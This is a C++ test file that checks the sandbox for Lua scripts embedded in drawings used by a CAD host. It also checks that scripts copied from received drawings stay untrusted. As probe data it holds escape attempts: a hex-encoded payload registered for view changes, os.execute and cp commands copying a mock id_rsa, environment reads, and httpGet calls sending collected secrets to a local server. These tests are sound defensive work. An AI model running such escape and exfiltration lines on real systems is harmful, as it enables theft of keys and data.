// A script kept in a trusted drawing, run by QuorHost with the real plug-in, tries each
// way out of its bounds: a script it registers for view changes, files it reads and
// sends, programs and the environment. A file outside stays unread and untouched and a
// local listening socket sees no connection. A script entity brought into a trusted
// drawing from a received one keeps the received drawing's trust, across save and
// reopen, whichever way it came in.
#include <gtest/gtest.h>

#include <filesystem>
#include <string>

#include "CustomTestUtil.h"
#include "QuorProgramRun.h"
#include "QuorPython.h"
#include "QuorTestUtil.h"
#include "TinyHttpServer.h"

namespace jscriptcontain {

namespace fs = std::filesystem;
using quortest::ProgramResult;

std::string Staged(const std::string& name) { return (quortest::StageDir() / "bin" / name).string(); }
std::string Commands() { return std::string(CADSTD_TEST_MODULE_DIR) + "/JScriptCommands.arx"; }

size_t Count(const std::string& text, const std::string& what) {
  size_t n = 0;
  for (size_t at = text.find(what); at != std::string::npos; at = text.find(what, at + 1)) ++n;
  return n;
}

std::string Lit(const std::string& text) {
  std::string s = "'";
  for (char c : text) {
    if (c == '\\' || c == '\'') s += '\\';
    s += c;
  }
  return s + "'";
}

class ScriptContainment : public ::testing::Test {
 protected:
  void SetUp() override {
    dir = quortest::FreshDir("jscriptcontain");
    config = dir + "/config";
    trusted = dir + "/trusted";
    outside = dir + "/outside";
    for (const std::string& d : {config + "/cadhost", trusted, outside}) fs::create_directories(d);
  }
  ProgramResult Host(const std::string& commands, const std::string& drawing) {
    const std::string scr = dir + "/run" + std::to_string(++runs) + ".scr";
    quortest::WriteFile(scr, commands);
    quortest::WriteFile(config + "/cadhost/session.ini", "TRUSTEDPATHS=" + trusted + "\n");
    return quortest::RunArgv({"/usr/bin/env", "QUORVID_CONFIG_DIR=" + config, Staged("QuorHost"), "--load",
                              Staged("QuorCADStd.arx"), "--load", Commands(), "--script", scr, drawing},
                             dir);
  }
  // A drawing in the trusted folder whose script entity keeps code, placed by a user.
  std::string Placed(const std::string& name, std::vector<std::string> code) {
    const std::string qcf = trusted + "/" + name + ".qcf";
    code.insert(code.begin(), quortest::kQcPrelude);
    code.insert(code.end(), customtest::kRowOfLines.begin(), customtest::kRowOfLines.end());
    JScript s = customtest::RowOfLines(3, code);
    s.m_sFilePath = qcf;
    EXPECT_EQ(s.SaveFile(qcf, 0), 1);
    const std::string drawing = trusted + "/" + name + ".dxf";
    ProgramResult r = Host("JSPLACE\n\"" + qcf + "\"\n500000,4000000,0\n", drawing);
    EXPECT_EQ(r.status, 0) << r.out << r.err;
    return drawing;
  }
  std::string dir, config, trusted, outside;
  int runs = 0;
};

// The kept script writes a script file into its run's folder and registers it for view
// changes; the view change runs it restricted too: no program, no file outside. What ran
// shows as layers of the saved drawing.
TEST_F(ScriptContainment, AScriptRegisteredForViewChangesRunsRestrictedToo) {
  const std::string executed = outside + "/executed", written = outside + "/written.txt";
  JScript escape = quortest::MakeScript(outside + "/escape.qcf",
                                        {{quortest::kQcPrelude, "qc('AcadAddLayer', 'VIEWRAN', 1, '', 0)",
                                          "pcall(os.execute, 'touch " + executed + "')",
                                          "local f = io.open(" + Lit(written) + ", 'w')",
                                          "if f then f:write('x') f:close() end"}});
  ASSERT_EQ(escape.SaveFile(outside + "/escape.qcf", 0), 1);
  std::string hex;
  for (unsigned char c : quortest::ReadFile(outside + "/escape.qcf")) {
    char two[3];
    std::snprintf(two, sizeof two, "%02X", c);
    hex += two;
  }
  fs::remove(outside + "/escape.qcf");
  const std::string drawing =
      Placed("view", {"if n == 4 then",
                      "  local path = os.tmpname() .. '.qcf'",
                      "  local f = assert(io.open(path, 'wb'))",
                      "  f:write((('" + hex + "'):gsub('..', function(h) return string.char(tonumber(h, 16)) end)))",
                      "  f:close()",
                      "  qc('AcadAddLayer', 'REGISTERED' .. qc('AcViewChanged', 1, path, '0'), 1, '', 0)",
                      "end"});
  ProgramResult r = Host("JSSET\nn\n4\nZOOM\nE\n", drawing);
  EXPECT_EQ(r.status, 0) << r.out << r.err;
  std::string layers;
  ASSERT_EQ(quortest::RunPython("import sys, ezdxf\n"
                                "print(sorted(l.dxf.name for l in ezdxf.readfile(sys.argv[1]).layers "
                                "if l.dxf.name.startswith(('REG', 'VIEW'))))\n",
                                {drawing}, layers),
            0)
      << layers;
  EXPECT_EQ(layers, "['REGISTERED1', 'VIEWRAN']\n") << "registered, and run by the view change";
  EXPECT_FALSE(fs::exists(executed)) << r.out << r.err;
  EXPECT_FALSE(fs::exists(written)) << r.out << r.err;
  EXPECT_NE((r.out + r.err).find(written + ": writing outside the run's temporary folder is not allowed"),
            std::string::npos)
      << r.out << r.err;
}

// Reading and sending: a private file outside the drawing's folder is neither read by
// Lua nor by the suite's file functions, and nothing reaches the local server; programs
// and the environment are refused; each refusal is said once although tried twice.
TEST_F(ScriptContainment, AKeptScriptReadsNothingOutsideAndSendsNothing) {
  quortest::TinyHttpServer server;
  server.Serve("/", "ok");
  const std::string secret = outside + "/id_rsa";
  quortest::WriteFile(secret, "[key]\nvalue=PRIVATE\n");
  quortest::WriteFile(trusted + "/beside.ini", "[key]\nvalue=beside\n");
  ::setenv("QUOR_CONTAIN_PROBE", "PRIVATE-ENV", 1);
  const std::string url = server.Url("/?d=");
  const std::vector<std::string> tries = {
      "local got = {}",
      "local f = io.open(" + Lit(secret) + ") if f then got[#got + 1] = f:read('a') f:close() end",
      "got[#got + 1] = qc('FileINIGet', " + Lit(secret) + ", 'key', 'value')",
      "got[#got + 1] = qc('FileINIGet', " + Lit(trusted + "/beside.ini") + ", 'key', 'value')",
      "got[#got + 1] = select(2, pcall(os.getenv, 'QUOR_CONTAIN_PROBE'))",
      "pcall(os.execute, 'cat " + secret + " > " + outside + "/copied')",
      "qc('cmd', 'cp " + secret + " " + outside + "/copied2')",
      "local sent = table.concat(got, ','):gsub('[^%w,]', '_')",
      "for i = 1, 2 do JCallFunction('httpGet', " + Lit(url) + " .. sent, '') end",
      "print('got: ' .. sent)",
  };
  std::vector<std::string> code;
  for (int i = 0; i < 2; ++i) code.insert(code.end(), tries.begin(), tries.end());
  // The tries run in the re-run of the trusted drawing's script.
  std::vector<std::string> kept = {"if n == 4 then"};
  kept.insert(kept.end(), code.begin(), code.end());
  kept.push_back("end");
  const std::string site = Placed("site", kept);
  const size_t before = server.RequestCount();
  ProgramResult r = Host("JSSET\nn\n4\n", site);
  ::unsetenv("QUOR_CONTAIN_PROBE");
  const std::string said = r.out + r.err;
  EXPECT_NE(r.out.find("re-run: 4 kept"), std::string::npos) << said;
  EXPECT_EQ(server.RequestCount(), before) << said;
  EXPECT_EQ(said.find("PRIVATE"), std::string::npos) << said;
  EXPECT_NE(said.find("d=0,beside,"), std::string::npos) << "the drawing's own folder is read: " << said;
  EXPECT_FALSE(fs::exists(outside + "/copied"));
  EXPECT_FALSE(fs::exists(outside + "/copied2"));
  for (const std::string& refusal :
       std::vector<std::string>{secret + ": reading outside the drawing's folder and the suite's support folders is not allowed",
        "os.getenv QUOR_CONTAIN_PROBE: reading the environment is not allowed",
        ": reaching the network is not allowed", ": starting a program is not allowed"}) {
    SCOPED_TRACE(refusal);
    EXPECT_GE(Count(said, refusal), 1u) << said;
  }
  // Tried twice in one run, said once.
  EXPECT_EQ(Count(said, "FileINIGet: " + secret + ": reading outside"), 1u) << said;
  EXPECT_EQ(Count(said, "Lua: " + secret + ": reading outside"), 1u) << said;
  EXPECT_EQ(Count(said, "httpGet " + url), 1u) << said;
}

// The clipboard holds what the person copied from other programs: a kept script reads
// none of it and puts nothing on it, each refusal said once although tried twice, while
// the person's own scripts before and after use it as ever.
TEST_F(ScriptContainment, AKeptScriptNeitherReadsNorFillsTheClipboard) {
  std::vector<std::string> kept = {"if n == 4 then"};
  for (int i = 0; i < 2; ++i) {
    kept.push_back("qc('AcadPrintf', '\\nclip: [' .. qc('GetClipBoard') .. ']\\n')");
    kept.push_back("qc('AcadPrintf', '\\nset: ' .. qc('SetClipBoard', 'PLANTED') .. '\\n')");
  }
  kept.push_back("end");
  const std::string site = Placed("clip", kept);
  auto own = [&](const std::string& name, const std::string& code) {
    const std::string qcf = dir + "/" + name + ".qcf";
    JScript s = quortest::MakeScript(qcf, {{quortest::kQcPrelude, code}});
    EXPECT_EQ(s.SaveFile(qcf, 0), 1);
    return "QR_FUNCSRUN\n\"" + qcf + "\"\n";
  };
  ProgramResult r = Host("ARX\nLoad\n\"" + std::string(CADSTD_TEST_MODULE_DIR) + "/FuncsCommands.arx\"\n" +
                             own("copy", "qc('SetClipBoard', 'COPIED-BY-ME')") + "JSSET\nn\n4\n" +
                             own("paste", "qc('AcadPrintf', '\\npasted: [' .. qc('GetClipBoard') .. ']\\n')"),
                         site);
  const std::string said = r.out + r.err;
  EXPECT_EQ(r.status, 0) << said;
  EXPECT_NE(r.out.find("re-run: 4 kept"), std::string::npos) << said;
  EXPECT_EQ(Count(said, "clip: []"), 2u) << said;
  EXPECT_EQ(Count(said, "set: 0"), 2u) << said;
  EXPECT_NE(said.find("pasted: [COPIED-BY-ME]"), std::string::npos) << said;
  EXPECT_EQ(Count(said, "clipboard: reading the clipboard is not allowed in a script kept in a drawing"), 1u) << said;
  EXPECT_EQ(Count(said, "clipboard: putting something on the clipboard is not allowed in a script kept in a drawing"),
            1u)
      << said;
}

// A received drawing's script entity brought into a trusted drawing is refused there
// (headless) as it is in its own drawing, and still after the trusted drawing is saved
// and opened again; one from another trusted drawing runs.
TEST_F(ScriptContainment, AScriptCopiedInFromAReceivedDrawingKeepsThatDrawingsTrust) {
  fs::create_directories(dir + "/mail");
  const std::string made = Placed("made", {});
  const std::string received = dir + "/mail/received.dxf";
  fs::copy_file(made, received);
  struct Route {
    const char* what;
    std::string commands;
  } routes[] = {
      {"pasted", "JSPASTE\n\"" + received + "\"\n"},
      {"inserted as a block", "JSINSERT\n\"" + received + "\"\n"},
  };
  const char* const kOrigin = R"(
import sys, ezdxf
doc = ezdxf.readfile(sys.argv[1])
found = [e for e in doc.entitydb.values() if e.dxftype().upper() == 'QUORVIDQUORCODE' and e.has_xdata('QUORVID_SCRIPT_ORIGIN')]
print(len(doc.audit().errors), [t.value for e in found for t in e.get_xdata('QUORVID_SCRIPT_ORIGIN')])
)";
  for (const Route& route : routes) {
    SCOPED_TRACE(route.what);
    const std::string site = trusted + "/site" + std::to_string(runs) + ".dxf";
    ProgramResult r = Host("LINE\n0,0\n10,0\n\n" + route.commands, site);
    ASSERT_EQ(r.status, 0) << r.out << r.err;
    std::string py;
    ASSERT_EQ(quortest::RunPython(kOrigin, {site}, py), 0) << py;
    EXPECT_EQ(py, "0 ['" + received + "']\n") << "saved with its origin";
    // Opened again from the trusted folder: the copied script is refused, said once.
    r = Host("JSSET\nn\n7\nJSSET\nn\n8\n", site);
    EXPECT_NE(r.status, 0) << r.out << r.err;
    EXPECT_EQ(r.out.find("re-run"), std::string::npos) << r.out;
    EXPECT_EQ(Count(r.err + r.out, "was not run: it was copied from " + received), 1u) << r.out << r.err;
  }
  // The same entity pasted from a trusted drawing runs.
  const std::string site = trusted + "/fromtrusted.dxf";
  ProgramResult r = Host("JSPASTE\n\"" + made + "\"\nJSSET\nn\n7\n", site);
  EXPECT_EQ(r.status, 0) << r.out << r.err;
  EXPECT_NE(r.out.find("re-run: 7 kept"), std::string::npos) << r.out << r.err;
}

// The person's own script takes a received drawing in as a block definition
// (QC_AcadBlockInsert) and draws a reference to it. The definition is drawn by
// inserting that drawing's block whole, its script entity too, which keeps the received
// drawing's trust there as a pasted one does: refused when the trusted drawing is opened
// again.
TEST_F(ScriptContainment, AReceivedDrawingTakenInByTheUsersBlockInsertKeepsItsTrust) {
  fs::create_directories(dir + "/mail");
  const std::string made = Placed("made", {});
  // A block is read as geometry first: the received drawing holds a line beside its script.
  ASSERT_EQ(Host("LINE\n500010,4000000\n500020,4000005\n\n", made).status, 0);
  const std::string received = dir + "/mail/received.dxf";
  fs::copy_file(made, received);
  const std::string user = trusted + "/user.qcf";
  JScript take = quortest::MakeScript(
      user, {{quortest::kQcPrelude, "local b = qc('AcadBlockInsert', '', " + Lit(received) + ", 'RECEIVED', 0)",
              "outputimage('BLOCK=|=' .. b .. '=|=RECEIVED=|=0,0,0=|=0=|=1,1,1=|=0=|=256=|=0')"}});
  ASSERT_EQ(take.SaveFile(user, 0), 1);
  const std::string site = trusted + "/site.dxf";
  ProgramResult r = Host("ARX\nLoad\n\"" + std::string(CADSTD_TEST_MODULE_DIR) + "/FuncsCommands.arx\"\nQR_FUNCSRUN\n\"" +
                             user + "\"\n",
                         site);
  ASSERT_EQ(r.status, 0) << r.out << r.err;
  EXPECT_NE(r.out.find("drawn 1"), std::string::npos) << "the reference: " << r.out;
  std::string py;
  ASSERT_EQ(quortest::RunPython("import sys, ezdxf\n"
                                "doc = ezdxf.readfile(sys.argv[1])\n"
                                "block = doc.blocks.get('RECEIVED')\n"
                                "print(len(doc.audit().errors), sorted(e.dxftype() for e in block),\n"
                                "      [t.value for e in block if e.has_xdata('QUORVID_SCRIPT_ORIGIN')\n"
                                "       for t in e.get_xdata('QUORVID_SCRIPT_ORIGIN')],\n"
                                "      [e.dxf.name for e in doc.modelspace().query('INSERT')])\n",
                                {site}, py),
            0)
      << py;
  EXPECT_EQ(py, "0 ['LINE', 'QuorvidQuorcode'] ['" + received + "'] ['RECEIVED']\n");
  r = Host("JSSET\nn\n7\n", site);
  EXPECT_NE(r.status, 0) << r.out << r.err;
  EXPECT_EQ(r.out.find("re-run"), std::string::npos) << r.out;
  EXPECT_EQ(Count(r.err + r.out, "was not run: it was copied from " + received), 1u) << r.out << r.err;
}

}  // namespace jscriptcontain
